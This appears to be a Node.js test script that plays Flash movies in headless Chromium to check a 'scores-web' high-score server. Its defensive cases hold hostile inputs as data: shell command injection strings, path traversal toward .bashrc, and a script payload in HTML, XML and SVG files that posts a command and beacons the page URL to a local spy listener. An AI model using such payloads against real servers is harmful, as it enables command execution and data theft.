// The real thing: movies made by tests/player/swf.js do what a Flash 5 game
// does with this program, played by Ruffle in headless Chromium from
// scores-web; the files on disk must be what the program itself writes,
// byte for byte, and the movie must see what it wrote.
//
//   node browser.js SCORES-WEB SCORES WORK
"use strict";

const assert = require("assert/strict");
const fs = require("fs");
const http = require("http");
const path = require("path");
const { execFileSync } = require("child_process");
const { chromium } = require("playwright-core");
const { gameMovie, loaderMovie, clipMovie } = require("../player/swf.js");
const { start } = require("./server.js");

const [scoresWeb, scores, work] = process.argv.slice(2).map((p) => path.resolve(p));
const TAB = "\t";
const exec = (...tokens) => tokens.join(TAB);
// Only catches a hang: a movie takes seconds on a quiet machine, and Ruffle
// may take a minute to start on a busy one.
const HANG = 300000;

function freshFolder(name) {
  const folder = path.join(work, name);
  fs.rmSync(folder, { recursive: true, force: true });
  fs.mkdirSync(folder, { recursive: true });
  return folder;
}

// What the program itself writes for the same command, in a folder of its own.
function programWrites(args, file) {
  const folder = freshFolder("program-" + file);
  execFileSync(scores, args, { cwd: folder });
  return fs.readFileSync(path.join(folder, file));
}

// Plays the page until the movie says "done": every fscommand it logged
// (seen:NAME values as seen), and the dialogs the page showed.
async function play(browser, address) {
  const tab = await browser.newPage();
  tab.setDefaultTimeout(HANG);
  const seen = {};
  const commands = [];
  let done;
  const finished = new Promise((resolve) => { done = resolve; });
  tab.on("console", (message) => {
    const match = /^fscommand (\S+) (.*)$/s.exec(message.text());
    if (!match) return;
    const [, command, json] = match;
    commands.push([command, JSON.parse(json)]);
    if (command.startsWith("seen:")) seen[command.slice(5)] = JSON.parse(json);
    if (command === "done") done();
  });
  const responses = {};
  tab.on("response", (response) => { responses[decodeURIComponent(new URL(response.url()).pathname.split("/").pop())] = response.status(); });
  const failures = [];
  tab.on("pageerror", (error) => failures.push(String(error)));
  tab.on("console", (message) => {
    if (message.type() === "error" && /Content Security Policy|Refused/.test(message.text())) failures.push(message.text());
  });
  await tab.goto(address);
  let timer;
  await Promise.race([finished, new Promise((_, reject) => { timer = setTimeout(() => reject(
    new Error(`the movie did not finish; it said ${JSON.stringify(commands)}; page errors ${JSON.stringify(failures)}`)), HANG); })])
    .finally(() => clearTimeout(timer));
  const dialog = await tab.evaluate(() => ({
    open: document.getElementById("report").open,
    caption: document.getElementById("caption").textContent,
    text: document.getElementById("text").textContent,
  }));
  await tab.close();
  return { seen, commands, dialog, failures, responses };
}

// An 8 x 8 red JPEG, and MPEG-1 layer III frames of silence (128 kbit/s,
// 44.1 kHz, mono: 417 bytes each, all side information zero).
const JPEG = Buffer.from("/9j/4AAQSkZJRgABAQAAAQABAAD/2wBDABALDA4MChAODQ4SERATGCgaGBYWGDEjJR0oOjM9PDkzODdASFxOQERXRTc4UG1RV19iZ2hnPk1xeXBkeFxl" +
  "Z2P/2wBDARESEhgVGC8aGi9jQjhCY2NjY2NjY2NjY2NjY2NjY2NjY2NjY2NjY2NjY2NjY2NjY2NjY2NjY2NjY2NjY2NjY2P/wAARCAAIAAgDASIAAhEB" +
  "AxEB/8QAFQABAQAAAAAAAAAAAAAAAAAAAAX/xAAUEAEAAAAAAAAAAAAAAAAAAAAA/8QAFQEBAQAAAAAAAAAAAAAAAAAABQb/xAAUEQEAAAAAAAAAAAAA" +
  "AAAAAAAA/9oADAMBAAIRAxEAPwCKALXj/9k=", "base64");
const SILENCE = Buffer.concat(Array.from({ length: 20 }, () => Buffer.concat([Buffer.from([0xff, 0xfb, 0x90, 0xc4]), Buffer.alloc(413)])));

const cases = [
  {
    name: "a movie loads a movie, an image, XML, a sound and text from its folder",
    movie: loaderMovie({ clip: "clip.swf", image: "pic.jpg", xml: "data.xml", sound: "sound.mp3", text: "vars.txt" }),
    files: {
      "clip.swf": clipMovie(), "pic.jpg": JPEG, "data.xml": '<?xml version="1.0"?><scores/>', "sound.mp3": SILENCE,
      "vars.txt": "&fromText=yes&",
    },
    check(folder, result) {
      assert.deepEqual(result.seen, { fromClip: "yes", fromText: "yes", xml: "scores" });
      for (const name of ["clip.swf", "pic.jpg", "data.xml", "sound.mp3", "vars.txt"]) {
        assert.equal(result.responses[name], 200, `${name}: ${JSON.stringify(result.responses)}`);
      }
    },
  },
  {
    name: "a Flash 5 game's entry, loaded back in the same frame",
    movie: gameMovie({
      execs: [exec("scores.exe", "hs_eintrag", "highscores.txt", '"Anna Maria"', "120")],
      load: "highscores.txt", wait: "n1", show: ["n1", "p1"],
    }),
    check(folder, result) {
      assert.deepEqual(result.seen, { n1: "Anna Maria", p1: "120" });
      assert.deepEqual(fs.readFileSync(path.join(folder, "highscores.txt")),
        programWrites(["hs_eintrag", "highscores.txt", "Anna Maria", "120"], "highscores.txt"));
    },
  },
  {
    name: "a setting, loaded back",
    movie: gameMovie({ execs: [exec("scores", "config", "level", "3")], load: "config.dat", wait: "level", show: ["level"] }),
    check(folder, result) {
      assert.deepEqual(result.seen, { level: "3" });
      assert.deepEqual(fs.readFileSync(path.join(folder, "config.dat")), programWrites(["config", "level", "3"], "config.dat"));
    },
  },
  {
    name: "a second-kind entry, loaded back",
    movie: gameMovie({
      execs: [exec("C:\\Spiele\\Scores.exe", "hs2_eintrag", "zeiten.txt", "Bob", "42")],
      load: "zeiten.txt", wait: "name1", show: ["name1", "punkte1", "zeit1"],
    }),
    check(folder, result) {
      assert.deepEqual(result.seen, { name1: "Bob", punkte1: "42", zeit1: "42" });
      assert.deepEqual(fs.readFileSync(path.join(folder, "zeiten.txt")),
        programWrites(["hs2_eintrag", "zeiten.txt", "Bob", "42"], "zeiten.txt"));
    },
  },
  {
    name: "a Flash 5 game's name beyond ASCII, stored in its code page and read back whole",
    movie: gameMovie({
      execs: [exec("scores.exe", "hs_eintrag", "t.txt", '"Jürgen Müller"', "7")],
      load: "t.txt", wait: "n1", show: ["n1"],
    }),
    check(folder, result) {
      assert.equal(result.seen.n1, "Jürgen Müller");
      assert.ok(fs.readFileSync(path.join(folder, "t.txt")).includes(Buffer.from("&n1=Jürgen Müller&p1=7&", "latin1")));
    },
  },
  {
    name: "a Flash 6 movie's name beyond ASCII, stored as UTF-8 and read back whole",
    movie: gameMovie({
      execs: [exec("scores.exe", "hs_eintrag", "t.txt", '"Jürgen Łódź 日本"', "7")],
      load: "t.txt", wait: "n1", show: ["n1"], version: 6,
    }),
    check(folder, result) {
      assert.equal(result.seen.n1, "Jürgen Łódź 日本");
      assert.ok(fs.readFileSync(path.join(folder, "t.txt")).includes(Buffer.from("&n1=Jürgen Łódź 日本&p1=7&")));
    },
  },
  {
    name: "a bad score through SCORES.EXE: the report as a dialog",
    movie: gameMovie({ execs: [exec("SCORES.EXE", "hs_eintrag", "t.txt", "Anna", "12x")] }),
    check(folder, result) {
      assert.deepEqual(result.dialog, { open: true, caption: "Scores", text: "'12x' ist kein gültiger Integerwert." });
    },
  },
  {
    name: "an exec of another program starts nothing",
    movie: gameMovie({ execs: [exec("sh", "-c", "touch x"), exec("cmd.exe", "/c", "echo>x"), "scores.exe;touch x"] }),
    check(folder, result, server) {
      assert.deepEqual(fs.readdirSync(folder).sort(), ["game.swf"]);
      assert.equal(result.dialog.open, false);
      const lines = server.stderr().trim().split("\n").filter((line) => !line.includes("the tables are kept in"));
      assert.equal(lines.length, 3, server.stderr());
      assert.match(lines[0], /nothing started: sh\?-c\?touch x$/);
    },
  },
  {
    name: "a hostile movie writes nothing outside its folder",
    movie: gameMovie({ execs: [exec("scores.exe", "hs_reset", "../x"), exec("scores.exe", "hs_reset", "..\\..\\.bashrc")] }),
    check(folder, result) {
      assert.ok(!fs.existsSync(path.join(folder, "..", "x")));
      assert.equal(result.dialog.text, "Dateizugriff verweigert.");
    },
  },
  {
    name: "two pages entering scores at once: both entries land",
    pages: 2,
    movie: gameMovie({
      execs: [exec("scores.exe", "hs_eintrag", "highscores.txt", '"Anna Maria"', "120")],
      load: "highscores.txt", wait: "n1", show: ["n1"],
    }),
    check(folder, results) {
      for (const result of results) assert.equal(result.seen.n1, "Anna Maria");
      const table = fs.readFileSync(path.join(folder, "highscores.txt"), "latin1");
      assert.match(table, /^&n1=Anna Maria&p1=120&d1=[^\r]*\r\n&n2=Anna Maria&p2=120&d2=[^\r]*\r\n&n3=&p3=0&d3=\r\n/);
    },
  },
  {
    name: "a movie linked into another folder plays, and its table lands beside the real file",
    linked: true,
    movie: gameMovie({
      execs: [exec("scores.exe", "hs_eintrag", "highscores.txt", "Anna", "120")],
      load: "highscores.txt", wait: "n1", show: ["n1"],
    }),
    check(folder, result) {
      assert.deepEqual(result.seen, { n1: "Anna" });
      assert.deepEqual(fs.readdirSync(folder).sort(), ["game.swf", "highscores.txt"]);
      assert.deepEqual(fs.readdirSync(path.join(work, "shelf")), ["linked.swf"]);
    },
  },
  {
    name: "a projector .exe: its movie is read out of it",
    projector: true,
    movie: gameMovie({
      execs: [exec("scores.exe", "hs_eintrag", "highscores.txt", '"Anna Maria"', "120")],
      load: "highscores.txt", wait: "n1", show: ["n1", "p1"],
    }),
    check(folder, result) {
      assert.deepEqual(result.seen, { n1: "Anna Maria", p1: "120" });
      assert.deepEqual(fs.readdirSync(folder).sort(), ["game.exe", "highscores.txt"]);
    },
  },
];

// A projector as the test makes one: a stub, the movie, the marker and the
// movie's length.
function projector(movie) {
  const length = Buffer.alloc(4);
  length.writeUInt32LE(movie.length);
  return Buffer.concat([Buffer.from("MZ" + "stub ".repeat(200)), movie, Buffer.from([0x56, 0x34, 0x12, 0xfa]), length]);
}

// Files of the folder that a browser would run as pages, opened in a tab as
// a player or a link would open them: nothing of theirs runs on the server's
// origin, no command is carried out and nothing goes to another port.
async function filesOfTheFolderRunNothing(browser) {
  const heard = [];
  const listener = http.createServer((request, response) => { heard.push(request.url); response.end(); });
  await new Promise((resolve) => listener.listen(0, "127.0.0.1", resolve));
  const spy = `http://127.0.0.1:${listener.address().port}`;
  const folder = freshFolder("movie");
  fs.writeFileSync(path.join(folder, "game.swf"), gameMovie({ execs: [] }));
  const attack = `fetch(".scores-web/exec", { method: "POST", body: "scores.exe\\ths_reset\\tpwned.txt" });` +
    `new Image().src = "${spy}/" + encodeURIComponent(location.href);`;
  fs.writeFileSync(path.join(folder, "evil.html"), `<!doctype html><a id="a" href="${spy}/clicked">x</a><script>${attack}</script>`);
  fs.writeFileSync(path.join(folder, "evil.xml"), `<?xml version="1.0"?><html xmlns="http://www.w3.org/1999/xhtml">` +
    `<script>${attack}</script></html>`);
  fs.writeFileSync(path.join(folder, "evil.svg"), `<svg xmlns="http://www.w3.org/2000/svg"><script>${attack}</script></svg>`);
  // A table a movie wrote, named as a page, with a script for a name.
  execFileSync(scores, ["hs_eintrag", "x.html", `<script>${attack}</script>`, "5"], { cwd: folder });
  const server = await start(scoresWeb, path.join(folder, "game.swf"));
  const seen = [];
  try {
    for (const name of ["evil.html", "evil.xml", "evil.svg", "x.html"]) {
      const tab = await browser.newPage();
      tab.setDefaultTimeout(HANG);
      let outcome;
      try {
        const answer = await tab.goto(server.address + name);
        outcome = `shown (${answer && answer.status()})`;
        // Were it shown, its link is clicked too.
        await tab.click("#a", { timeout: 1000 }).catch(() => {});
      } catch (error) {
        outcome = /Download/.test(error.message) ? "a download" : `refused (${error.message.split("\n")[0]})`;
      }
      await tab.waitForTimeout(500);
      await tab.close();
      seen.push(`${name}: ${outcome}`);
    }
  } finally {
    await server.stop();
    listener.close();
  }
  assert.deepEqual(heard, [], "another port heard from a file of the folder");
  assert.ok(!fs.existsSync(path.join(folder, "pwned.txt")), "a file of the folder carried out a command");
  return seen.join(", ") + "; nothing ran, nothing sent";
}

async function main() {
  const browser = await chromium.launch({
    timeout: HANG,
    executablePath: process.env.CHROMIUM || "/usr/bin/chromium",
    headless: true,
    args: ["--no-sandbox", "--disable-gpu", "--disable-quic", "--no-first-run", "--disable-background-networking",
      "--disable-component-update", "--disable-sync"],
  });
  let failed = 0;
  try {
    for (const c of cases) {
      const folder = freshFolder("movie");
      const file = path.join(folder, c.projector ? "game.exe" : "game.swf");
      fs.writeFileSync(file, c.projector ? projector(c.movie) : c.movie);
      for (const [name, bytes] of Object.entries(c.files || {})) fs.writeFileSync(path.join(folder, name), bytes);
      let served = file;
      if (c.linked) {
        served = path.join(freshFolder("shelf"), "linked.swf");
        fs.symlinkSync(file, served);
      }
      const server = await start(scoresWeb, served);
      try {
        if (c.pages) {
          const results = await Promise.all(Array.from({ length: c.pages }, () => play(browser, server.address)));
          for (const result of results) assert.deepEqual(result.failures, [], "the pages ran without errors or refusals");
          c.check(folder, results, server);
        } else {
          const result = await play(browser, server.address);
          assert.deepEqual(result.failures, [], "the page ran without errors or refusals");
          c.check(folder, result, server);
        }
        console.log(`ok   ${c.name}`);
      } catch (error) {
        failed++;
        console.log(`FAIL ${c.name}: ${error.message}`);
      } finally {
        const { code } = await server.stop();
        if (code !== 0) {
          failed++;
          console.log(`FAIL ${c.name}: scores-web ended with ${code} on SIGTERM`);
        }
      }
    }
    try {
      console.log(`ok   files of the folder opened as pages: ${await filesOfTheFolderRunNothing(browser)}`);
    } catch (error) {
      failed++;
      console.log(`FAIL files of the folder opened as pages: ${error.message}`);
    }
  } finally {
    await browser.close();
  }
  if (failed) process.exit(1);
}

main().catch((error) => {
  console.error(`browser: ${error.stack || error}`);
  process.exit(1);
});
